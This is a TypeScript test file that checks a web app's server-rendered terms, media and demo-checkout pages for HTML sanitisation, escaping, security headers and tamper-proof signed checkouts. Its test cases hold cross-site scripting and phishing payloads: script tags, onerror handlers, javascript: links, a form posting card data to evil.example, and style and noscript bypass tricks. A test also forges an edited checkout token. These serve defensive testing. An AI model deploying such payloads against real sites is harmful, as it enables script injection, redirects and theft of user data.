/*
 * Checks the HTML pages the server renders itself: the terms page, the media page and the demo
 * checkout. Each test requests a page as a browser would and looks at status, headers and markup;
 * the checkout test then posts the form's value back and reads the outcome through the membership
 * API and the payments table. All tests share one demo app. The terms tests overwrite its stored
 * document, so the test that expects the seeded heading has to come first.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { sql } from 'kysely';
import { makeApp, register, type TestApp } from './helpers.js';

let t: TestApp;
beforeAll(async () => {
  t = await makeApp({ demo: true });
});
afterAll(() => t.close());

describe('pages opened in the browser', () => {
  it('serves the terms page from the stored document, with scripts off', async () => {
    const res = await t.app.inject({ url: '/terms-and-conditions' });
    expect(res.statusCode).toBe(200);
    expect(res.headers['content-type']).toBe('text/html; charset=utf-8');
    expect(res.headers['content-security-policy']).toMatch(/default-src 'none'/);
    expect(res.body).toContain('<h1>Terms &amp; Conditions</h1>');
  });

  describe('a hostile stored terms document', () => {
    // Writes straight to the table, so the text reaches the page without passing through any route
    // that might change or refuse it.
    const store = (content: string) => t.app.db.updateTable('policies').set({ content }).where('type', '=', 'terms-of-service').execute();
    // Cuts out the part that holds the document, so tags in the rest of the page, such as those in
    // its head, do not trip the pattern below.
    const main = (body: string) => /<main>([\s\S]*)<\/main>/.exec(body)![1];
    // [case, stored document, text that must be on the page]
    const cases: [string, string, string][] = [
      ['a meta refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>Terms</p>', 'Terms'],
      ['a form posting elsewhere', '<form action="https://evil.example/steal"><input name="card"><button>Confirm</button></form>', 'Confirm'],
      ['a script and a handler', '<p onclick="alert(1)">Read</p><script>location="https://evil.example"</script>', 'Read'],
      ['a base address and a script link', '<base href="https://evil.example/"><a href="javascript:alert(1)">Open</a>', 'Open'],
      ['a frame and an svg', '<iframe src="https://evil.example"></iframe><svg onload="alert(1)"><text>Shape</text></svg>', 'Shape'],
      ['a picture that runs code', '<img src=x onerror="alert(1)"><p>Pic</p>', 'Pic'],
      ['markup hidden in a style left open', '<p>Before</p><style><img src=x onerror=alert(1)><p>After</p>', 'After'],
      ['a noscript closed only in an attribute', '<p>Before</p><noscript><p title="</noscript><meta http-equiv=refresh content=0;url=https://evil.example>"></p><p>After</p>', 'After'],
    ];
    // Every case checks both sides: the markup must be gone and the readable text must remain, so
    // a page that simply dropped the document would fail.
    it.each(cases)('%s: nothing that navigates, submits or runs survives, the text stays', async (_name, doc, text) => {
      await store(doc);
      const res = await t.app.inject({ url: '/terms-and-conditions' });
      expect(res.statusCode).toBe(200);
      const shown = main(res.body);
      // The pattern covers opening tags, javascript: addresses, attributes of the form on...= and
      // http-equiv, in upper or lower case.
      expect(shown).not.toMatch(/<(meta|form|input|button|script|base|iframe|svg|img|style|noscript)\b|javascript:|\son\w+=|http-equiv/i);
      expect(shown).toContain(text);
      // The header is a second barrier, independent of the cleaning: even if a form or base
      // element slipped through, the browser would not submit the one or apply the other.
      expect(res.headers['content-security-policy']).toMatch(/form-action 'none'/);
      expect(res.headers['content-security-policy']).toMatch(/base-uri 'none'/);
    });

    it('keeps the ordinary elements and http(s) links', async () => {
      await store('<h2>1. Use</h2><p>See <a href="https://strevio.example/privacy" target="_blank">the policy</a> and <strong>this</strong>.</p><ul><li>One</li></ul>');
      const shown = main((await t.app.inject({ url: '/terms-and-conditions' })).body);
      // An exact comparison, so anything added or lost shows. The link loses its target and gains
      // a rel value, while the other elements come back unchanged.
      expect(shown).toBe('<h2>1. Use</h2><p>See <a href="https://strevio.example/privacy" rel="noopener noreferrer nofollow">the policy</a> and <strong>this</strong>.</p><ul><li>One</li></ul>');
    });
  });

  // The columns are name, query, status and a pattern for the body. In the escaped case the quote
  // and angle brackets return as %22, %3E and %3C, so the address cannot end the src attribute and
  // open a tag.
  const media: [string, string, number, RegExp][] = [
    ['a picture', '?url=http%3A%2F%2Fh.test%2Fuploads%2Fa.png&type=image', 200, /<img class="media" src="http:\/\/h\.test\/uploads\/a\.png"/],
    ['a video', '?url=http%3A%2F%2Fh.test%2Fuploads%2Fa.mp4&type=video', 200, /<video class="media" src="http:\/\/h\.test\/uploads\/a\.mp4" controls/],
    ['markup in the address, escaped', `?url=${encodeURIComponent('http://h.test/a.png?x="><script>')}&type=image`, 200, /src="http:\/\/h\.test\/a\.png\?x=%22%3E%3Cscript%3E"/],
    ['a script address', `?url=${encodeURIComponent('javascript:alert(1)')}&type=image`, 400, /Media not found/],
    ['an unknown type', '?url=http%3A%2F%2Fh.test%2Fa.png&type=file', 400, /Media not found/],
  ];
  it.each(media)('media page for %s', async (_name, query, status, body) => {
    const res = await t.app.inject({ url: `/download-media${query}` });
    expect(res.statusCode).toBe(status);
    expect(res.body).toMatch(body);
    // Holds for the refused addresses too, so the error page must not echo markup either.
    expect(res.body).not.toContain('<script>');
  });

  it("demo checkout pays the plan's own price through the signed notification path, once per checkout", async () => {
    const u = await register(t.app);
    const gateways = (await t.app.inject({ url: '/api/user/payment-gateway/active-gateways?timestamp=1' })).json();
    // The address claims one rupee: the page and the payment go by the plan's price.
    const launch = new URL(`${gateways[0].url_prifix}?uid=${u.uid}&email=&name=${encodeURIComponent('A & B')}&plan_id=plan-monthly&amount=1&phone=${u.phone}`);
    // inject needs only path and query, so the origin of the gateway's address is dropped.
    const form = await t.app.inject({ url: launch.pathname + launch.search });
    expect(form.statusCode).toBe(200);
    expect(form.headers['content-security-policy']).toMatch(/default-src 'none'/);
    expect(form.body).not.toContain('<script');
    expect(form.body).toContain('Test Viewer');
    expect(form.body).toContain('Pay ₹149</button>');
    // The form carries the checkout as one value, a payload and a signature joined by a dot, which
    // is taken apart further down.
    const token = /name="checkout" value="([^"]+)"/.exec(form.body)![1];
    const membership = () => t.app.inject({ url: `/api/user/check-membership/${u.uid}`, headers: u.auth }).then((r) => r.json());
    // Opening the checkout page must not grant anything by itself.
    expect((await membership()).data).toBeNull();

    // Posts as a browser form does, with the checkout value alone and no query, so user, plan and
    // price cannot be supplied beside it.
    const pay = (checkout: string) =>
      t.app.inject({
        method: 'POST',
        url: launch.pathname,
        headers: { 'content-type': 'application/x-www-form-urlencoded' },
        payload: new URLSearchParams({ checkout }).toString(),
      });
    const paid = await pay(token);
    expect(paid.statusCode).toBe(200);
    expect(paid.body).toContain('Payment received. You can return to the app.');
    expect(paid.body).toContain('href="/"');
    const granted = (await membership()).data;
    expect(granted).toMatchObject({ status: 0, plan_id: 'plan-monthly' });
    // Comparing the whole list also proves that there is exactly one payment. The amount is in
    // minor units: 149 rupees are stored as 14900, not the 1 from the address.
    const { rows: payments } = await sql`SELECT gateway, payment_id, amount_minor FROM payments WHERE user_uid = ${u.uid}`.execute(t.app.db);
    expect(payments).toEqual([{ gateway: 'upi', payment_id: expect.stringMatching(/^demo_/), amount_minor: 14900 }]);

    // Pay pressed twice: the same payment, nothing more granted.
    expect((await pay(token)).statusCode).toBe(200);
    // Compares the whole record, so a second press that replaced or changed the membership would
    // fail too.
    expect((await membership()).data).toEqual(granted);
    // A form edited to another plan, or made up, is refused.
    const [payload, sig] = token.split('.');
    // Decodes the payload, changes only the plan and encodes it again. The old signature was made
    // for the old payload and no longer fits.
    const edited = Buffer.from(JSON.stringify({ ...JSON.parse(Buffer.from(payload, 'base64url').toString()), p: 'plan-yearly' })).toString('base64url');
    for (const bad of [`${edited}.${sig}`, 'x.y', '']) expect((await pay(bad)).statusCode).toBe(400);
    // Another gateway's form does not pay at this one.
    expect((await t.app.inject({ method: 'POST', url: '/pay/card', headers: { 'content-type': 'application/x-www-form-urlencoded' }, payload: `checkout=${encodeURIComponent(token)}` })).statusCode).toBe(400);
    // Read again after all the refusals, because a 400 alone would not show that nothing was
    // granted.
    expect((await membership()).data).toEqual(granted);

    // A gateway that does not exist is a missing page, 404; a known gateway with an unknown plan
    // or user is a bad request, 400.
    expect((await t.app.inject({ url: `/pay/bitcoin?uid=${u.uid}&plan_id=plan-monthly` })).statusCode).toBe(404);
    expect((await t.app.inject({ url: `${launch.pathname}?uid=${u.uid}&plan_id=nope` })).statusCode).toBe(400);
    expect((await t.app.inject({ url: `${launch.pathname}?uid=nobody&plan_id=plan-monthly` })).statusCode).toBe(400);
  });
});
